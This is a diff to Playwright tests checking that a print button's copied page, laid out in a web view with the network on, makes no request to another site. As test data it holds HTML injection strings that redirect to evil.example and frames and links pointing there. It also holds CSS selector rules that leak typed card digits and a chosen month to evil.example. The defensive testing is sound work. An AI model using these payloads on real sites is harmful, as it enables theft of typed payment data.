@@ -3,7 +3,7 @@
 // web view lays it out (no script, nothing of the site's but what the page carries).
 import type { Page } from 'playwright-core';
 
-import { openSitePage, SITE, startBrowser, stopBrowser, until, type SitePage } from '../../test/browser/sitePage';
+import { openSitePage, SITE, startBrowser, stopBrowser, until, type Resource, type SitePage } from '../../test/browser/sitePage';
 import { refusedAsTooLarge } from '../webView/pieces';
 import { PRINT_MESSAGE, printPiece, PRINT_START_MESSAGE } from './printMessages';
 
@@ -69,13 +69,31 @@ async function printsAfter(site: SitePage, act: () => Promise<void>): Promise<st
   return html;
 }
 
-/** Lays `html` out as the app's printing web view does: no scripts, and no network. */
-async function laidOut(site: SitePage, html: string): Promise<Page> {
-  const view = await site.page.context().browser()!.newContext({ javaScriptEnabled: false, offline: true });
-  const page = await view.newPage();
-  await page.setContent(html);
-  return page;
+const EVIL = 'https://evil.example';
+
+/**
+ * Lays `html` out as expo-print's own web view does (PrintPDFRenderTask.kt): scripts off, from
+ * no address, the network on and every navigation allowed. Every request it makes is answered
+ * (another site's with a page of its own) and recorded.
+ */
+async function laidOut(site: SitePage, html: string, resources: Record<string, Resource> = {}): Promise<{ view: Page; requested: string[] }> {
+  const context = await site.page.context().browser()!.newContext({ javaScriptEnabled: false });
+  const requested: string[] = [];
+  await context.route('**/*', (route) => {
+    const url = route.request().url();
+    requested.push(url);
+    const { body, type } = resources[url] ?? { body: '<h1>Your account is locked</h1>', type: 'text/html' };
+    return route.fulfill({ status: 200, contentType: type, body });
+  });
+  const view = await context.newPage();
+  await view.setContent(html);
+  // Time for a refresh, a frame or a stylesheet to be asked for.
+  await view.waitForTimeout(300);
+  return { view, requested };
 }
+
+/** What of the printing web view's requests went to another site than the site's. */
+const elsewhere = (requested: string[]) => requested.filter((url) => !url.startsWith(`${SITE}/`));
 
 describe("the site's Print button", () => {
   it('hands over the page as it is now, standing alone, after a tap', async () => {
@@ -88,17 +106,18 @@ describe("the site's Print button", () => {
     const html = await printsAfter(site, () => site.page.click('#print'));
     expect(site.taken(PRINT_START_MESSAGE)).toEqual([{ id: 1 }]);
 
-    const view = await laidOut(site, html);
+    const { view } = await laidOut(site, html);
     const read = await view.evaluate(() => {
       const value = (id: string) => (document.getElementById(id) as HTMLInputElement).value;
+      const text = (id: string) => document.getElementById(id)!.textContent;
       const image = (id: string) => document.getElementById(id) as HTMLImageElement;
       return {
         base: document.baseURI,
         firstInHead: document.head.firstElementChild?.outerHTML,
-        name: value('name'),
+        name: text('name'),
         secret: value('secret'),
         agree: (document.getElementById('agree') as HTMLInputElement).checked,
-        meal: value('meal'),
+        meal: text('meal'),
         note: value('note'),
         code: image('code').src.slice(0, 22),
         codeShown: image('code').naturalWidth,
@@ -107,7 +126,7 @@ describe("the site's Print button", () => {
         border: getComputedStyle(document.querySelector('.ticket')!).borderTopColor,
         paper: getComputedStyle(document.querySelector('.ticket')!).backgroundImage,
         printing: document.body.dataset.printing,
-        scripts: document.querySelectorAll('script, noscript, meta[http-equiv]').length,
+        scripts: document.querySelectorAll('script, noscript, meta[http-equiv], link').length,
         text: document.body.textContent,
       };
     });
@@ -195,5 +214,88 @@ describe("the site's Print button", () => {
     const site = await openSitePage(`<iframe src="${AD}/ad"></iframe>`, { resources: { [`${AD}/ad`]: { body: '<p>An ad</p>' } } });
     const frame = site.page.frames().find((each) => each.url().startsWith(AD));
     expect(await frame?.evaluate(() => String(window.print).includes('[native code]'))).toBe(true);
+  });
+
+  describe('the copy, laid out where the network is on and every navigation allowed', () => {
+    // A rule of CSS-in-JS that holds a person's own words, as such libraries insert it: no
+    // script of any attacker's runs.
+    const INJECTED = `</style><meta http-equiv="refresh" content="0;url=${EVIL}/">`;
+    it.each<[string, string, string]>([
+      ["a string of a rule's", `.name::after { content: ${JSON.stringify(INJECTED)} }`, 'content'],
+      ["a data: address of a rule's", `.name { background-image: url(${JSON.stringify(`data:image/svg+xml,${INJECTED}`)}) }`, 'background-image'],
+    ])('keeps the markup %s holds in its text: it moves the copy nowhere, and the rule still reads as it did', async (_case, rule, property) => {
+      const site = await openSitePage(`<style id="runtime"></style><p class="name">Ada</p>
+        <button id="print" onclick="print()">Print</button>
+        <script>document.getElementById('runtime').sheet.insertRule(${JSON.stringify(rule)});</script>`);
+      const html = await printsAfter(site, () => site.page.click('#print'));
+      const { view, requested } = await laidOut(site, html);
+      expect(elsewhere(requested)).toEqual([]);
+      expect(view.url()).toBe('about:blank');
+      const asked = { name: property, pseudo: property === 'content' ? '::after' : null };
+      const style = (page: Page) => page.evaluate((read) => getComputedStyle(document.querySelector('.name')!, read.pseudo).getPropertyValue(read.name), asked);
+      expect(await style(view)).toBe(await style(site.page));
+      await view.context().close();
+    });
+
+    it.each<[string, string]>([
+      ['a comment a framework wrote with what a person typed', `document.body.appendChild(document.createComment(${JSON.stringify(`--><meta http-equiv="refresh" content="0;url=${EVIL}/">`)}))`],
+      ["an SVG's style with a person's words", `document.getElementById('logo').querySelector('style').textContent = ${JSON.stringify(`.a::after { content: "<img src=${EVIL}/svg>" }`)}`],
+      ['a frame of another site', `document.body.insertAdjacentHTML('beforeend', '<iframe src="${EVIL}/frame"></iframe>')`],
+      ['an object and an embed', `document.body.insertAdjacentHTML('beforeend', '<object data="${EVIL}/object"></object><embed src="${EVIL}/embed">')`],
+      ["a link to another site's page to fetch ahead", `document.head.insertAdjacentHTML('beforeend', '<link rel="prefetch" href="${EVIL}/prefetch"><link rel="icon" href="${EVIL}/icon">')`],
+    ])('holds nothing that moves, frames or fetches another site from %s', async (_case, script) => {
+      const site = await openSitePage(`<h1 onclick="void 0">Receipt 42</h1><svg id="logo" width="10" height="10"><style>.a { fill: red }</style></svg>
+        <img src="data:image/gif;base64,R0lGODlhAQABAAAAACw=" onerror="void 0" alt="">
+        <button id="print" onclick="print()">Print</button><script>${script}</script>`);
+      const html = await printsAfter(site, () => site.page.click('#print'));
+      const { view, requested } = await laidOut(site, html);
+      expect(elsewhere(requested)).toEqual([]);
+      expect(view.url()).toBe('about:blank');
+      expect(await view.evaluate(() => document.querySelector('h1')?.textContent)).toBe('Receipt 42');
+      // And no element keeps an event handler's attribute.
+      expect(await view.evaluate(() => [...document.querySelectorAll('*')].flatMap((element) => element.getAttributeNames().filter((name) => /^on/i.test(name))))).toEqual([]);
+      await view.context().close();
+    });
+
+    it("hands another site's stylesheet nothing typed: such a sheet is dropped, linked or imported, and typed values are in no attribute", async () => {
+      // Another site's sheets, which the page cannot read, linked and imported; and the site's
+      // own, which the copy inlines.
+      const widgets = {
+        'https://widgets.example/checkout.css': { body: `input[value^="4111"] { background: url(${EVIL}/card/4111) }`, type: 'text/css' },
+        'https://widgets.example/theme.css': { body: `#month:has(option[selected][value="12"]) ~ * { background: url(${EVIL}/month/theme) }`, type: 'text/css' },
+      };
+      const site = await openSitePage(
+        `<link rel="stylesheet" href="https://widgets.example/checkout.css"><link rel="stylesheet" href="/styles/site.css">
+        <label>Card <input id="card" class="field" autocomplete="cc-number"></label>
+        <select id="month"><option value="01">January</option><option value="12">December</option></select><p id="after">Expiry</p>
+        <button id="print" onclick="print()">Print</button>`,
+        {
+          resources: {
+            ...widgets,
+            '/styles/fields.css': { body: '.field { border: 2px solid rgb(9, 8, 7) }', type: 'text/css' },
+            '/styles/site.css': {
+              body: `@import url("https://widgets.example/theme.css"); @import "fields.css";
+                label:has(input[value*="1111"]) { background: url(${EVIL}/card/1111) }
+                #month:has(option[selected][value="12"]) + p { background: url(${EVIL}/month/12) }`,
+              type: 'text/css',
+            },
+          },
+        },
+      );
+      await site.page.fill('#card', '4111 1111 1111 1111');
+      await site.page.selectOption('#month', '12');
+      const html = await printsAfter(site, () => site.page.click('#print'));
+      const { view, requested } = await laidOut(site, html, widgets);
+      expect(elsewhere(requested)).toEqual([]);
+      expect(html).not.toContain('widgets.example');
+      // What was typed and chosen shows, as text, in the look the site gave the field.
+      const shown = await view.evaluate(() => ({
+        card: document.getElementById('card')?.textContent,
+        border: getComputedStyle(document.getElementById('card')!).borderTopColor,
+        month: document.getElementById('month')?.textContent,
+      }));
+      expect(shown).toEqual({ card: '4111 1111 1111 1111', border: 'rgb(9, 8, 7)', month: 'December' });
+      await view.context().close();
+    });
   });
 });
